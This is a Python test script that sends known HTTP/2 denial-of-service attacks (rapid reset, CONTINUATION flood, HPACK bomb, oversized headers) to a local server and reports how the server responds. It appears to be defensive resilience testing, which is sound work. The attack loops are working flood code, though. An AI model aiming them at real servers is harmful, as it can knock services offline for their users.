#!/usr/bin/env python3
"""Known HTTP/2 attacks, sent frame by frame over TLS to 127.0.0.1:PORT.

    h2_attacks.py PORT rapid-reset|continuation|hpack-bomb|big-headers

Prints one line: "goaway CODE" when the server sent GOAWAY with that error
code (in hex), "closed" when it closed without one, "open" when the
connection was still served after the attack (a PING answered), then the
number of frames the attack got out before the server stopped it.
"""
import socket
import ssl
import struct
import sys
import time

PREFACE = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n"
DATA, HEADERS, RST_STREAM, SETTINGS, PING, GOAWAY, CONTINUATION = 0, 1, 3, 4, 6, 7, 9
END_STREAM, END_HEADERS, ACK = 0x1, 0x4, 0x1


def frame(kind, flags, stream, payload=b""):
    return struct.pack(">I", len(payload))[1:] + bytes([kind, flags]) + struct.pack(">I", stream) + payload


def integer(value, prefix_bits, first=0):
    limit = (1 << prefix_bits) - 1
    if value < limit:
        return bytes([first | value])
    out = bytearray([first | limit])
    value -= limit
    while value >= 128:
        out.append((value & 0x7F) | 0x80)
        value >>= 7
    out.append(value)
    return bytes(out)


def literal(name, value, index=False):
    # Literal with a new name; with incremental indexing when `index`.
    first = 0x40 if index else 0x00
    return (bytes([first]) + integer(len(name), 7) + name + integer(len(value), 7) + value)


def request_block(extra=b""):
    # :method GET, :scheme https, :path / from the static table; :authority literal.
    return b"\x82\x87\x84" + b"\x01" + integer(9, 7) + b"localhost" + extra


def connect(port):
    context = ssl.create_default_context()
    context.check_hostname = False
    context.verify_mode = ssl.CERT_NONE
    context.set_alpn_protocols(["h2"])
    raw = socket.create_connection(("127.0.0.1", port), timeout=5)
    tls = context.wrap_socket(raw, server_hostname="localhost")
    if tls.selected_alpn_protocol() != "h2":
        print("no h2")
        sys.exit(1)
    tls.sendall(PREFACE + frame(SETTINGS, 0, 0))
    return tls


def outcome(tls):
    """Reads until GOAWAY, close, or a PING answer."""
    tls.settimeout(5)
    try:
        tls.sendall(frame(PING, 0, 0, b"stillup!"))
    except OSError:
        return "closed"
    data = b""
    deadline = time.time() + 5
    while time.time() < deadline:
        try:
            chunk = tls.recv(65536)
        except (OSError, ssl.SSLError):
            return "closed"
        if not chunk:
            return "closed"
        data += chunk
        while len(data) >= 9:
            length = int.from_bytes(data[:3], "big")
            if len(data) < 9 + length:
                break
            kind, flags = data[3], data[4]
            payload = data[9:9 + length]
            data = data[9 + length:]
            if kind == GOAWAY:
                return "goaway %x" % struct.unpack(">I", payload[4:8])[0]
            if kind == PING and flags & ACK and payload == b"stillup!":
                return "open"
    return "silent"


def main():
    port, attack = int(sys.argv[1]), sys.argv[2]
    tls = connect(port)
    sent = 0
    try:
        if attack == "rapid-reset":
            for i in range(5000):
                stream = 1 + 2 * i
                tls.sendall(frame(HEADERS, END_STREAM | END_HEADERS, stream, request_block()) +
                            frame(RST_STREAM, 0, stream, struct.pack(">I", 8)))
                sent += 2
        elif attack == "continuation":
            tls.sendall(frame(HEADERS, END_STREAM, 1, request_block()))
            sent += 1
            for _ in range(20000):
                tls.sendall(frame(CONTINUATION, 0, 1, literal(b"x-a", b"b")))
                sent += 1
        elif attack == "hpack-bomb":
            # One 4 KB entry in the dynamic table, then a block naming it
            # over and over: a few bytes on the wire, megabytes decoded.
            block = request_block(literal(b"x-bomb", b"a" * 4000, index=True) + b"\xbe" * 2000)
            tls.sendall(frame(HEADERS, END_STREAM | END_HEADERS, 1, block))
            sent += 1
        elif attack == "big-headers":
            block = request_block(b"".join(literal(b"x-h%d" % i, b"v" * 1000) for i in range(100)))
            for offset in range(0, len(block), 16000):
                last = offset + 16000 >= len(block)
                part = block[offset:offset + 16000]
                if offset == 0:
                    tls.sendall(frame(HEADERS, END_STREAM | (END_HEADERS if last else 0), 1, part))
                else:
                    tls.sendall(frame(CONTINUATION, END_HEADERS if last else 0, 1, part))
                sent += 1
        else:
            print("unknown attack")
            sys.exit(2)
    except OSError:
        pass
    print(outcome(tls), sent)


if __name__ == "__main__":
    main()
